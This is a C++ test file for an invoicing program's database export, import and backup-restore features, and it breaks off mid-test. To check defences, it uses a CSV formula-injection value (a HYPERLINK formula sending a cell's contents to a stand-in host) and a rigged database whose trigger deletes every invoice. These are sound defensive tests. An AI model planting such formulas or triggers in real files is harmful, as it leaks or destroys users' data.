#include <fcntl.h>
#include <poll.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <map>
#include <nlohmann/json.hpp>
#include <optional>
#include <regex>
#include <set>
#include <string>
#include <vector>

#include "api/bridge_fixture.h"
#include "api/store_restore.h"
#include "config/app_data.h"
#include "config/secure_config.h"
#include "services/backups/backup_service.h"
#include "services/issuing/current_issuer_provider.h"
#include "services/issuing/issuer_repository.h"
#include "services/store/storage_service.h"
#include "services/store/storage_test_support.h"
#include "support/database_copy.h"
#include "support/pdf_tools.h"
#include "support/xml_checks.h"
#include "utils/sqlite_db.h"

namespace qv::api {
namespace {

namespace fs = std::filesystem;

constexpr const char* HASH = "0123456789abcdef0123456789abcdef0123456789abcdef0123456789abcdef";

json invoice_payload(const std::string& series = "A") {
  return {{"invoice_series", series},
          {"issuer", {{"name", "Emisora S.L."}, {"nif", "B12345674"}, {"address", "Calle 1"}}},
          {"recipient", {{"name", "Cliente, \"Uno\""}, {"nif", "12345678Z"}, {"address", "C 2"}}},
          {"items", {{{"description", "Servicio"}, {"quantity", 2}, {"unit_price", 50.5}}}}};
}

class Database : public Bridge {
 protected:
  void add_issuer() {
    services::get_issuer_repository().add(invoice_payload()["issuer"]);
    ASSERT_TRUE(services::get_current_issuer_provider().set_active("B12345674"));
  }
  std::string db() { return api->storage_service().db_path(); }
  std::string dump(const std::string& path) {
    const auto result = qv::testing::run_command("sqlite3 '" + path + "' .dump");
    EXPECT_EQ(result.status, 0);
    return result.output;
  }
  // A file the database picker answered in this run.
  std::string picked(const fs::path& path) {
    window->open_answer = path.string();
    EXPECT_EQ(call("pick_database_file")["path"], path.string());
    return path.string();
  }
  // Copies the database into `earlier` after its first invoice, then issues a second.
  void copy_after_one_invoice(const fs::path& earlier) {
    add_issuer();
    ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
    ASSERT_EQ(
        qv::testing::run_command("sqlite3 '" + db() + "' \".backup '" + earlier.string() + "'\"")
            .status,
        0);
    ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  }
  // The files of an export's answer as Python's csv module reads them, by their first word.
  json read_exported(const json& answer, const fs::path& target) {
    const fs::path script = root() / "read.py";
    qv::testing::write_file(script, R"(import csv, json, sys
out = {}
for name in sys.argv[1:]:
    raw = open(name, 'rb').read()
    rows = list(csv.reader(open(name, newline='', encoding='utf-8')))
    out[name.split('/')[-1].split('_')[0]] = {
        'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': raw.count(b'\r\n') == len(rows),
        'header': rows[0], 'rows': rows[1:]}
print(json.dumps(out))
)");
    std::string command = "/usr/bin/python3 " + script.string();
    for (const json& name : answer["files"])
      command += " " + (target / name.get<std::string>()).string();
    const auto read = qv::testing::run_command(command);
    EXPECT_EQ(read.status, 0) << read.output;
    return json::parse(read.output);
  }
  // The store's backup (store_restore::back_up): its file.
  std::string back_up() { return store_restore::back_up(db(), root() / "carried"); }
  // Starts the program on another machine (its own home, settings and data folder under
  // `machine`).
  void start_on(const fs::path& machine) {
    api.reset();
    qv::testing::isolate_environment(machine);
    host.open.clear();
    open(nullptr);
  }
  json restore(const fs::path& file) { return store_restore::restore(*api, *window, file); }
  // Backs the store up, then restores it on another machine: the confirming import's answer.
  json restore_on_a_new_machine() {
    const std::string backup = back_up();
    start_on(root() / "new_machine");
    return restore(backup);
  }
  std::vector<std::string> asides() {
    std::vector<std::string> found;
    for (const auto& entry : fs::directory_iterator(fs::path(db()).parent_path())) {
      const std::string name = entry.path().filename().string();
      if (std::regex_match(name, std::regex(R"(invoices_\d\d_\d\d_\d\d_\d\d_\d\d(_\d+)?\.db)")))
        found.push_back(name);
    }
    return found;
  }
};

TEST_F(Database, ExportWritesEveryInvoiceAsPythonsCsvReadsIt) {
  add_issuer();
  for (int i = 0; i < 150; ++i) ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  api->storage_service().save_customer(
      {.nif = "B76543210", .name = "Hnos. \"Pérez\", S.L.", .country_code = "ES"});
  EXPECT_EQ(call("export_database", {"  "}), (json{{"ok", false}, {"reason", "no_target"}}));
  // Only a folder picked in this run, or one inside the reports folder.
  const fs::path elsewhere = root() / "elsewhere";
  EXPECT_EQ(call("export_database", {elsewhere.string()})["reason"], "not_allowed");
  EXPECT_FALSE(fs::exists(elsewhere));
  window->folder_answer = elsewhere.string();
  ASSERT_EQ(call("pick_directory")["path"], elsewhere.string());
  const fs::path target = elsewhere / "new" / "folder";
  const json answer = call("export_database", {" " + target.string() + " "});
  ASSERT_EQ(answer["ok"], true) << answer;
  ASSERT_EQ(answer["files"].size(), 2u);
  EXPECT_EQ(answer["target_dir"], target.string());

  const json files = read_exported(answer, target);
  const json& invoices = files["invoices"];
  EXPECT_EQ(invoices["bom"], false);
  EXPECT_EQ(invoices["crlf"], true);
  EXPECT_EQ(invoices["header"][10], "vat_total");
  ASSERT_EQ(invoices["rows"].size(), 150u);  // every invoice, not the first page
  const json& first = invoices["rows"][0];
  EXPECT_EQ(first[7], "Cliente, \"Uno\"");
  EXPECT_EQ(first[8], "12345678Z");
  EXPECT_EQ(first[10], "21.21");   // from total_vat
  EXPECT_EQ(first[11], "122.21");  // from total_amount
  EXPECT_FALSE(first[14].get<std::string>().empty());
  const json& customers = files["customers"];
  ASSERT_EQ(customers["rows"].size(), 1u);
  EXPECT_EQ(customers["rows"][0][1], "Hnos. \"Pérez\", S.L.");
  EXPECT_EQ(customers["rows"][0][6], "ES");
}

TEST_F(Database, ExportedTextCellsNeverRunAsFormulas) {
  // Each name as the invoice's recipient, a customer and a product; a negative price stays a
  // number.
  const std::vector<std::string> names = {"=HYPERLINK(\"http://x.example/\"&A1,\"ok\")",
                                          "@SUM(1+1)", "+34 Tienda", "-2+3 Bar", "Tienda Uno"};
  add_issuer();
  for (std::size_t i = 0; i < names.size(); ++i) {
    json payload = invoice_payload();
    payload["recipient"]["name"] = names[i];
    ASSERT_EQ(call("create_invoice", {payload})["ok"], true);
    api->storage_service().save_customer({.nif = "", .name = names[i]});
    api->storage_service().save_product(
        {.code = "P" + std::to_string(i), .name = names[i], .price = -2.5});
  }
  const fs::path target = fs::path(config::get_data_subdir("reports")) / "export";
  const json answer = call("export_database", {target.string()});
  ASSERT_EQ(answer["files"].size(), 3u) << answer;

  const json files = read_exported(answer, target);
  std::multiset<std::string> wanted;
  for (const std::string& name : names) wanted.insert(name == "Tienda Uno" ? name : "'" + name);
  for (const auto& [file, column] : {std::pair{"invoices", 7}, {"customers", 1}, {"products", 2}}) {
    SCOPED_TRACE(file);
    std::multiset<std::string> cells;
    for (const json& row : files[file]["rows"]) cells.insert(row[column].get<std::string>());
    EXPECT_EQ(cells, wanted);
  }
  for (const json& row : files["products"]["rows"]) EXPECT_EQ(row[4], "-2.5");
}

TEST_F(Database, AnEmptyStoreExportsNothingIntoTheReportsFolder) {
  const fs::path target = fs::path(config::get_data_subdir("reports")) / "export";
  EXPECT_EQ(call("export_database", {target.string()}),
            (json{{"ok", true}, {"files", json::array()}, {"target_dir", target.string()}}));
}

TEST_F(Database, OnlyAnIntactDatabaseOfThisProgramReplacesTheLiveOne) {
  add_issuer();
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const std::string before = dump(db());
  const fs::path made = root() / "made";
  fs::create_directories(made);
  const auto sqlite = [&](const std::string& name, const std::string& sql) {
    const fs::path path = made / name;
    qv::testing::copy_database(db(), path);
    EXPECT_EQ(qv::testing::run_command("sqlite3 '" + path.string() + "' \"" + sql + "\"").status,
              0);
    return path;
  };
  const fs::path text = made / "notes.db";
  qv::testing::write_file(text, "not a database at all");
  const fs::path other = made / "other.db";
  ASSERT_EQ(qv::testing::run_command("sqlite3 '" + other.string() + "' 'CREATE TABLE t(x)'").status,
            0);
  struct Case {
    std::string name;
    fs::path path;
    json answer;
  };
  const std::vector<Case> cases = {
      {"a trigger",
       sqlite("trigger.db",
              "CREATE TRIGGER t AFTER INSERT ON customers BEGIN "
              "DELETE FROM invoices; END;"),
       {{"ok", false}, {"reason", "invalid_source"}}},
      {"a view",
       sqlite("view.db", "CREATE VIEW v AS SELECT * FROM invoices;"),
       {{"ok", false}, {"reason", "invalid_source"}}},
      {"not a database", text, {{"ok", false}, {"reason", "invalid_source"}}},
      {"no invoices table", other, {{"ok", false}, {"reason", "invalid_source"}}},
      {"the live file", db(), {{"ok", false}, {"error", "the chosen file is the live database"}}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(call("import_database", {picked(c.path)}), c.answer) << c.name;
  }
  EXPECT_EQ(call("import_database", {""})["reason"], "no_source");
  EXPECT_EQ(call("import_database", {(made / "trigger.db").string() + "x"})["reason"],
            "not_allowed");
  EXPECT_EQ(call("import_database", {picked(made / "gone.db")})["reason"], "source_not_found");
  EXPECT_EQ(dump(db()), before);
  EXPECT_TRUE(asides().empty());
}

TEST_F(Database, AnEarlierCopyComesBackAndTheReplacedOneIsKeptAside) {
  const fs::path earlier = root() / "earlier.db";
  ASSERT_NO_FATAL_FAILURE(copy_after_one_invoice(earlier));
  const std::string replaced = dump(db());
  const std::string source = picked(earlier);
  // The copy lacks the second invoice: the page is told which, and nothing is replaced unasked.
  const json asked = call("import_database", {source});
  EXPECT_EQ(asked["reason"], "confirm_restore") << asked;
  EXPECT_EQ(asked["missing_count"], 1);
  EXPECT_EQ(asked["missing_records"][0]["full_invoice_number"], "A-000002");
  EXPECT_EQ(dump(db()), replaced);
  EXPECT_TRUE(asides().empty());
  const json answer = call("import_database", {source, asked["confirmation"]});
  ASSERT_EQ(answer["ok"], true) << answer;
  EXPECT_EQ(answer["requires_restart"], true);
  const fs::path aside = fs::path(db()).parent_path() / answer["backup_name"].get<std::string>();
  EXPECT_EQ(asides(), std::vector<std::string>{aside.filename().string()});
  EXPECT_EQ(dump(aside.string()), replaced);
  EXPECT_EQ(fs::status(aside).permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write);
  EXPECT_EQ(api->storage_service().get_all_invoices(10).size(), 1u);
  // A second import in the same second keeps the first copy. It would drop the record of the
  // first import, so it asks first.
  const json asked_again = call("import_database", {source});
  EXPECT_EQ(asked_again["reason"], "confirm_restore") << asked_again;
  const json again = call("import_database", {source, asked_again["confirmation"]});
  ASSERT_EQ(again["ok"], true) << again;
  EXPECT_EQ(asides().size(), 2u);
}

// A plain copy taken before payments, customers and a spending were recorded holds every invoice,
// yet an import of it would drop them: it asks first and names them.
TEST_F(Database, AnOlderCopyAsksBeforeDroppingWhatWasRecordedSince) {
  add_issuer();
  const json issued = call("create_invoice", {invoice_payload()});
  ASSERT_EQ(issued["ok"], true) << issued;
  const fs::path earlier = root() / "earlier.db";
  qv::testing::copy_database(db(), earlier);
  services::StorageService& store = api->storage_service();
  for (int i = 0; i < 3; ++i) {
    store.save_payment({{"source_type", "invoice"},
                        {"source_id", issued["invoice_id"]},
                        {"direction", "in"},
                        {"amount", 10},
                        {"payment_date", "2026-03-0" + std::to_string(i + 1)}});
  }
  store.save_customer({.nif = "B76543210", .name = "Dos"});
  store.save_customer({.nif = "87654321X", .name = "Tres"});
  store.save_spending({{"supplier_name", "Papelería"}, {"issue_date", "2026-03-04"}, {"base", 10}});
  const std::string before = dump(db());
  const std::string source = picked(earlier);

  const json asked = call("import_database", {source});
  EXPECT_EQ(asked["reason"], "confirm_restore") << asked;
  EXPECT_EQ(asked["missing_count"], 0);
  std::map<std::string, int64_t> missing;
  for (const json& kind : asked["differences"]) {
    missing[kind["kind"].get<std::string>()] = kind["missing_count"].get<int64_t>();
    EXPECT_TRUE(kind["latest_date"].is_string()) << kind;
  }
  EXPECT_EQ(missing,
            (std::map<std::string, int64_t>{{"customers", 2}, {"payments", 3}, {"spendings", 1}}))
      << asked["differences"];
  EXPECT_EQ(dump(db()), before);
  EXPECT_TRUE(asides().empty());

  const json answer = call("import_database", {source, asked["confirmation"]});
  ASSERT_EQ(answer["ok"], true) << answer;
  utils::sqlite::Connection now = utils::sqlite::Connection::open_read_only(db());
  EXPECT_EQ(now.query_value("SELECT COUNT(*) FROM payments"), 0);
  EXPECT_EQ(now.query_value("SELECT COUNT(*) FROM invoices"), 1);
}

// Only the confirmation answered for a file and the live store as it then stood replaces the
// store, for a plain copy and an encrypted backup alike; every other form of `confirm` asks.
TEST_F(Database, AConfirmationConfirmsOnlyTheFileAndTheStoreItWasAnsweredFor) {
  add_issuer();
  ASSERT_EQ(call("set_backup_password", {"pw-1"})["ok"], true);
  const fs::path made = root() / "made";
  fs::create_directories(made);
  // A file of the store as it stands, as a plain copy or as a backup.
  const auto keep = [&](const std::string& name, bool encrypted) {
    if (!encrypted) {
      qv::testing::copy_database(db(), made / (name + ".db"));
      return picked(made / (name + ".db"));
    }
    const json backup =
        services::BackupService(
            {.db_path = db(), .password = "pw-1", .backup_dir = (made / name).string()})
            .create_backup(false);
    EXPECT_EQ(backup["success"], true) << backup;
    return picked(backup["local_path"].get<std::string>());
  };
  for (const bool encrypted : {false, true}) {
    SCOPED_TRACE(encrypted ? "backup" : "plain copy");
    ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
    const std::string a = keep(std::string("a") + (encrypted ? "q" : "d"), encrypted);
    ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
    const std::string b = keep(std::string("b") + (encrypted ? "q" : "d"), encrypted);
    ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
    const std::string before = dump(db());
    const json asked = call("import_database", {a});
    ASSERT_EQ(asked["reason"], "confirm_restore") << asked;
    const json token = asked["confirmation"];
    ASSERT_TRUE(token.is_string()) << asked;
    std::string upper = token.get<std::string>();
    std::transform(upper.begin(), upper.end(), upper.begin(), ::toupper);

    const std::vector<json> forms = {nullptr,
                                     false,
                                     true,
                                     "true",
                                     1,
                                     "1",
                                     {{"confirm", true}},
                                     json::array({true}),
                                     "yes",
                                     0.0,
                                     "",
                                     upper,
                                     token.get<std::string>() + " ",
                                     json::array({token}),
                                     {{"confirmation", token}}};
    for (const json& form : forms) {
      const json answer =
          form.is_null() ? call("import_database", {a}) : call("import_database", {a, form});
      EXPECT_EQ(answer["reason"], "confirm_restore") << form << answer;
    }
    // Another file, and the store changed since.
    const json other = call("import_database", {b, token});
    EXPECT_EQ(other["reason"], "confirm_restore") << other;
    EXPECT_NE(other["confirmation"], token);
    EXPECT_EQ(dump(db()), before);
    api->storage_service().save_customer({.nif = "B76543210", .name = "Nueva"});
    const json again = call("import_database", {a, token});
    EXPECT_EQ(again["reason"], "confirm_restore") << again;
    EXPECT_NE(again["confirmation"], token);
    EXPECT_TRUE(asides().empty());

    const json answer = call("import_database", {a, again["confirmation"]});
    ASSERT_EQ(answer["ok"], true) << answer;
    for (const std::string& name : asides()) fs::remove(fs::path(db()).parent_path() / name);
  }
}

// A file with an invoices table of a layout the store cannot take is refused before anything is
// compared or replaced.
TEST_F(Database, AFileOfAnotherLayoutIsRefused) {
  add_issuer();
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const std::string before = dump(db());
  const fs::path old = root() / "old.db";
  ASSERT_EQ(qv::testing::run_command(
                "sqlite3 '" + old.string() +
                "' 'CREATE TABLE invoices (id INTEGER PRIMARY KEY, invoice_series TEXT, "
                "invoice_number TEXT)'")
                .status,
            0);
  const json refused = call("import_database", {picked(old)});
  EXPECT_EQ(refused["reason"], "backup_not_restored") << refused;
  EXPECT_NE(refused.value("error", "").find("old.db is not this program's database"),
            std::string::npos)
      << refused;
  EXPECT_EQ(dump(db()), before);
  EXPECT_TRUE(asides().empty());
}

// An invoice changed in place after the file was made is counted by the question; changed again
// before the confirmation, the old confirmation asks again on both roads, and the store keeps it.
TEST_F(Database, AnInvoiceChangedAgainAfterTheQuestionIsAskedAgain) {
  add_issuer();
  ASSERT_EQ(call("set_backup_password", {"pw-1"})["ok"], true);
  const json issued = call("create_invoice", {invoice_payload()});
  ASSERT_EQ(issued["ok"], true) << issued;
  const int64_t id = utils::sqlite::Connection::open_read_only(db())
                         .query_value("SELECT MAX(id) FROM invoices")
                         .get<int64_t>();
  qv::testing::copy_database(db(), root() / "earlier.db");
  const json made =
      services::BackupService(
          {.db_path = db(), .password = "pw-1", .backup_dir = (root() / "made").string()})
          .create_backup(false);
  ASSERT_EQ(made["success"], true) << made;
  int round = 0;
  for (const std::string& file :
       {(root() / "earlier.db").string(), made["local_path"].get<std::string>()}) {
    SCOPED_TRACE(file);
    const std::string source = picked(file);
    // The queue's own failures, which a restore does not keep as it keeps the agency's refusal.
    ASSERT_TRUE(api->storage_service().update_aeat_status(id, "Error:4102", "CSV" + file));
    const json asked = call("import_database", {source});
    ASSERT_EQ(asked["reason"], "confirm_restore") << asked;
    // Counted: the invoice changed since the file was made.
    const auto invoices = std::find_if(asked["differences"].begin(), asked["differences"].end(),
                                       [](const json& kind) { return kind["kind"] == "invoices"; });
    ASSERT_NE(invoices, asked["differences"].end()) << asked;
    EXPECT_EQ((*invoices)["changed_count"], 1);
    ASSERT_TRUE(api->storage_service().update_aeat_status(id, "Error", "CSV" + file));
    const json again = call("import_database", {source, asked["confirmation"]});
    EXPECT_EQ(again["reason"], "confirm_restore") << again;
    EXPECT_EQ(again["differences"], asked["differences"]);
    EXPECT_NE(again["confirmation"], asked["confirmation"]);
    EXPECT_EQ(api->storage_service().get_invoice_by_id(id)["aeat_status"], "Error");
    EXPECT_TRUE(asides().empty());
    // Its own confirmation restores.
    const json answer = call("import_database", {source, again["confirmation"]});
    ASSERT_EQ(answer["ok"], true) << answer;
    EXPECT_NE(api->storage_service().get_invoice_by_id(id)["aeat_status"], "Error");
    for (const std::string& name : asides()) fs::remove(fs::path(db()).parent_path() / name);
    ++round;
  }
  EXPECT_EQ(round, 2);
}

// Where nothing differs the question is still asked, and only its own confirmation answers it:
// for a plain copy and a backup alike, no other text replaces the store.
TEST_F(Database, OnlyTheTokenConfirmsAFileThatLacksNothing) {
  add_issuer();
  ASSERT_EQ(call("set_backup_password", {"pw-1"})["ok"], true);
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  // A file of the store as it stands, as a plain copy or as a backup.
  const auto same = [&](bool encrypted) {
    if (!encrypted) {
      qv::testing::copy_database(db(), root() / "same.db");
      return picked(root() / "same.db");
    }
    const json made =
        services::BackupService(
            {.db_path = db(), .password = "pw-1", .backup_dir = (root() / "made").string()})
            .create_backup(false);
    EXPECT_EQ(made["success"], true) << made;
    return picked(made["local_path"].get<std::string>());
  };
  for (const bool encrypted : {false, true}) {
    SCOPED_TRACE(encrypted ? "backup" : "plain copy");
    const std::string source = same(encrypted);
    const json asked = call("import_database", {source});
    ASSERT_EQ(asked["reason"], "confirm_restore") << asked;
    EXPECT_EQ(asked["differences"], json::array()) << asked;
    const json guessed = call("import_database", {source, "true"});
    EXPECT_EQ(guessed["reason"], "confirm_restore") << guessed;
    EXPECT_TRUE(asides().empty());
    const json answer = call("import_database", {source, asked["confirmation"]});
    ASSERT_EQ(answer["ok"], true) << answer;
    for (const std::string& name : asides()) fs::remove(fs::path(db()).parent_path() / name);
  }
}

TEST_F(Database, AnEncryptedBackupComesBackWithTheBackupPasswordOfTheSettings) {
  const fs::path earlier = root() / "earlier.db";
  ASSERT_NO_FATAL_FAILURE(copy_after_one_invoice(earlier));
  const json made = services::BackupService({.db_path = earlier.string(),
                                             .password = "pw-1",
                                             .backup_dir = (root() / "made").string()})
                        .create_backup(false);
  ASSERT_EQ(made["success"], true) << made;
  const std::string replaced = dump(db());
  const std::string source = picked(made["local_path"].get<std::string>());

  // Without a password, or with one that does not open the backup, nothing changes.
  EXPECT_EQ(call("import_database", {source})["reason"], "no_backup_password");
  ASSERT_EQ(call("set_backup_password", {"pw-2"})["ok"], true);
  const json refused = call("import_database", {source});
  EXPECT_EQ(refused["reason"], "backup_not_restored");
  EXPECT_NE(refused.value("error", "").find("wrong password"), std::string::npos) << refused;
  EXPECT_EQ(dump(db()), replaced);
  EXPECT_TRUE(asides().empty());

  ASSERT_EQ(call("set_backup_password", {"pw-1"})["ok"], true);
  // A first answer tells what the backup holds beside the live store and replaces nothing.
  const json asked = call("import_database", {source});
  EXPECT_EQ(asked["reason"], "confirm_restore") << asked;
  EXPECT_EQ(asked["backup"]["invoice_count"], 1);
  EXPECT_EQ(asked["live"]["invoice_count"], 2);
  EXPECT_EQ(asked["backup"]["chain_heads"][0]["full_invoice_number"], "A-000001");
  EXPECT_EQ(asked["live"]["chain_heads"][0]["full_invoice_number"], "A-000002");
  EXPECT_EQ(asked["missing_count"], 1);
  EXPECT_EQ(asked["other_installation"], false);
  EXPECT_EQ(dump(db()), replaced);
  EXPECT_TRUE(asides().empty());
  const json answer = call("import_database", {source, asked["confirmation"]});
  ASSERT_EQ(answer["ok"], true) << answer;
  EXPECT_EQ(answer["requires_restart"], true);
  EXPECT_EQ(answer["missing_count"], 1);
  EXPECT_TRUE(answer["restored"]["files"].is_number_integer()) << answer;
  // The active issuer of the settings is one of the restored store's.
  EXPECT_EQ(std::count(answer["enter_again"].begin(), answer["enter_again"].end(),
                       json{{"kind", "active_issuer"}}),
            0)
      << answer;
  const fs::path aside = fs::path(db()).parent_path() / answer["backup_name"].get<std::string>();
  EXPECT_EQ(asides(), std::vector<std::string>{aside.filename().string()});
  EXPECT_EQ(dump(aside.string()), replaced);
  EXPECT_EQ(api->storage_service().get_all_invoices(10).size(), 1u);
}

// Issue, back up, issue two more, restore the backup, issue: no number comes back, no file of
// an earlier record is overwritten and every earlier record still verifies.
TEST_F(Database, RestoringAnOlderBackupReusesNoNumberAndOverwritesNoFile) {
  add_issuer();
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const json made =
      services::BackupService(
          {.db_path = db(), .password = "pw-1", .backup_dir = (root() / "made").string()})
          .create_backup(false);
  ASSERT_EQ(made["success"], true) << made;
  for (int i = 0; i < 2; ++i) ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  // Every file of the data folder's invoices, by path, with its bytes.
  const fs::path invoices = fs::path(db()).parent_path() / "invoices";
  const auto files = [&] {
    std::map<std::string, std::string> found;
    for (const auto& entry : fs::recursive_directory_iterator(invoices)) {
      if (entry.is_regular_file())
        found[entry.path().string()] = qv::testing::read_file(entry.path());
    }
    return found;
  };
  const std::map<std::string, std::string> before = files();
  ASSERT_FALSE(before.empty());
  std::set<std::string> numbers;
  for (const json& invoice : api->storage_service().get_all_invoices(10)) {
    numbers.insert(invoice["full_invoice_number"].get<std::string>());
  }
  ASSERT_EQ(numbers.size(), 3u);

  ASSERT_EQ(call("set_backup_password", {"pw-1"})["ok"], true);
  const std::string source = picked(made["local_path"].get<std::string>());
  const json asked = call("import_database", {source});
  EXPECT_EQ(asked["missing_count"], 2);
  const json answer = call("import_database", {source, asked["confirmation"]});
  ASSERT_EQ(answer["ok"], true) << answer;
  const json issued = call("create_invoice", {invoice_payload()});
  ASSERT_EQ(issued["ok"], true) << issued;
  std::set<std::string> after;
  for (const json& invoice : api->storage_service().get_all_invoices(10)) {
    after.insert(invoice["full_invoice_number"].get<std::string>());
  }
  ASSERT_EQ(after.size(), 2u);
  EXPECT_TRUE(after.contains("A-000001"));
  EXPECT_TRUE(after.contains("A-000004")) << *after.rbegin();
  for (const auto& [path, bytes] : before) {
    EXPECT_EQ(qv::testing::read_file(path), bytes) << path;
  }
  EXPECT_TRUE(api->storage_service().verify_hash_chain());
  // The replaced store, with the two later records, is kept aside and still verifies.
  const services::StorageService aside(
      (fs::path(db()).parent_path() / answer["backup_name"].get<std::string>()).string());
  EXPECT_EQ(aside.get_all_invoices(10).size(), 3u);
  EXPECT_TRUE(aside.verify_hash_chain());
}

// A backup restored on another machine (its own home, settings and data folder) of an
// installation that signs with its own key, never mailed and never sent a record to the agency:
// the answer asks for none of the certificate, the mail's password or the key's password, which
// was random and stayed behind with the settings; the key is replaced by a new one, the restored
// file kept aside with its bytes, so the first invoice is signed, never refused or unsigned.
// Control: an installation that mailed a quote and sent a record to the agency is asked for the
// certificate and the mail's password.
TEST_F(Database, ARestoreOnANewMachineAsksOnlyForWhatTheInstallationHad) {
  add_issuer();
  ASSERT_EQ(call("create_own_key")["ok"], true);
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const fs::path old_key = config::get_data_subdir("keys") + "/own_B12345674.p12";
  const std::string old_bytes = qv::testing::read_file(old_key);
  const auto last_signed = [&] {
    const json xml = utils::sqlite::Connection::open_read_only(db()).query_value(
        "SELECT signed_xml FROM invoices ORDER BY id DESC LIMIT 1");
    return xml.is_string() && xml.get<std::string>().find("<ds:Signature") != std::string::npos;
  };
  ASSERT_TRUE(last_signed());
  const auto kinds = [](const json& answer) {
    std::set<std::string> found;
    for (const json& entry : answer["enter_again"]) found.insert(entry["kind"]);
    return found;
  };
  const json answer = restore_on_a_new_machine();
  ASSERT_EQ(answer["ok"], true) << answer;
  ASSERT_EQ(answer["restored"]["keys"].size(), 1u) << answer;
  // Nothing is issued before an issuer is chosen again: the settings stayed behind.
  EXPECT_EQ(kinds(answer), std::set<std::string>{"active_issuer"}) << answer;
  ASSERT_EQ(answer["keys_replaced"].size(), 1u) << answer;
  EXPECT_EQ(answer["keys_replaced"][0]["file"], answer["restored"]["keys"][0]) << answer;
  const fs::path keys = config::get_data_subdir("keys");
  std::vector<std::string> kept;
  for (const auto& entry : fs::directory_iterator(keys)) {
    if (entry.path().filename().string().starts_with("own_B12345674.p12.orphan-")) {
      kept.push_back(qv::testing::read_file(entry.path()));
    }
  }
  EXPECT_EQ(kept, std::vector<std::string>{old_bytes});

  host.open.clear();
  open(nullptr);  // the restart the answer asks for
  ASSERT_TRUE(services::get_current_issuer_provider().set_active("B12345674"));
  const json issued = call("create_invoice", {invoice_payload()});
  ASSERT_EQ(issued["ok"], true) << issued;
  EXPECT_TRUE(last_signed());

  // The control: a quote mailed and a record sent to the agency.
  api->storage_service().with_connection([&](utils::sqlite::Connection& conn) {
    conn.execute(
        "INSERT INTO budgets (budget_number, issue_date, items_json, subtotal, iva_total, "
        "total_amount, status, sent_at) VALUES ('P-1', '2026-03-05', '[]', 0, 0, 0, 'sent', "
        "'2026-03-05 10:00:00')");
    conn.commit();
  });
  {
    auto& store = api->storage_service();
    models::Invoice sent =
        services::testing::make_invoice({.number = "000009", .issuer_nif = "B12345674"});
    sent.environment = "production";
    const auto head = store.get_last_invoice_hash(sent.issuer.nif, sent.environment);
    store.save_invoice(sent, HASH, head.hash_value);
  }
  const std::string backup = back_up();
  start_on(root() / "third_machine");
  const json asked = restore(backup);
  ASSERT_EQ(asked["ok"], true) << asked;
  EXPECT_EQ(kinds(asked),
            (std::set<std::string>{"active_issuer", "certificate", "mail_password"}))
      << asked;
}

// A backup carries no documents: restored on another machine, every earlier invoice's PDF and
// HTML twin are rendered again from its row where this data folder keeps them, by whichever
// road reaches them first, and the rows keep the paths the old machine stored.
TEST_F(Database, ARestoreOnANewMachineOpensEveryEarlierInvoicesDocuments) {
  add_issuer();
  ASSERT_EQ(call("create_own_key")["ok"], true);  // its password stays behind
  for (int i = 0; i < 3; ++i) ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  std::vector<std::string> stored;
  for (int64_t id = 1; id <= 3; ++id) {
    stored.push_back(api->storage_service().get_invoice_by_id(id)["pdf_path"].get<std::string>());
    ASSERT_TRUE(fs::exists(stored.back())) << stored.back();
  }
  ASSERT_EQ(restore_on_a_new_machine()["ok"], true);
  host.open.clear();
  open(nullptr);
  std::vector<std::string> launched;
  api->set_url_launcher([&](const std::string& uri) {
    launched.push_back(uri);
    return true;
  });
  const fs::path invoices = config::get_data_subdir("invoices");
  const auto twin = [](const fs::path& path) { return fs::path(path).replace_extension(".html"); };
  const auto today = [&](int64_t id) { return invoices / fs::path(stored[id - 1]).filename(); };
  for (int64_t id = 1; id <= 3; ++id) ASSERT_FALSE(fs::exists(today(id)));
  // A path no row stores renders nothing.
  const fs::path unknown = fs::path(stored[0]).parent_path() / "Factura_B12345674_A-000009.pdf";
  EXPECT_EQ(call("read_file_base64", {unknown.string()})["ok"], false);
  EXPECT_FALSE(fs::exists(invoices / unknown.filename()));

  // Each invoice is first reached by another road.
  EXPECT_EQ(call("get_invoice_detail", {1})["pdf_path"], today(1).string());
  EXPECT_EQ(call("read_file_base64", {twin(stored[1]).string()})["mime"], "text/html");
  EXPECT_EQ(call("open_invoice_pdf", {3}), json({{"ok", true}, {"path", today(3).string()}}));
  for (int64_t id = 1; id <= 3; ++id) {
    EXPECT_EQ(call("get_invoice_detail", {id})["pdf_path"], today(id).string()) << id;
    EXPECT_TRUE(qv::testing::qpdf_check_passes(today(id))) << id;
    for (const auto& [path, mime] :
         {std::pair<fs::path, std::string>{stored[id - 1], "application/pdf"},
          {twin(stored[id - 1]), "text/html"},
          {today(id), "application/pdf"},
          {twin(today(id)), "text/html"}}) {
      const json read = call("read_file_base64", {path.string()});
      EXPECT_EQ(read["ok"], true) << path << read;
      EXPECT_EQ(read["mime"], mime) << path;
    }
    EXPECT_EQ(call("open_invoice_pdf", {id}), json({{"ok", true}, {"path", today(id).string()}}));
    // The row keeps the path relative to the data folder, read as today's.
    EXPECT_EQ(api->storage_service().get_invoice_by_id(id)["pdf_path"], today(id).string()) << id;
  }
  EXPECT_EQ(launched.size(), 4u);
  // Rendered aside and put in place: nothing is left half-written.
  EXPECT_TRUE(fs::is_empty(invoices / ".rendering"));
  // A start renders what is missing without any rendering note; with all in place, nothing.
  EXPECT_EQ(api->render_missing_documents(), 0);
  fs::remove(today(2));
  fs::remove(twin(today(2)));
  EXPECT_EQ(api->render_missing_documents(), 1);
  EXPECT_TRUE(qv::testing::qpdf_check_passes(today(2)));
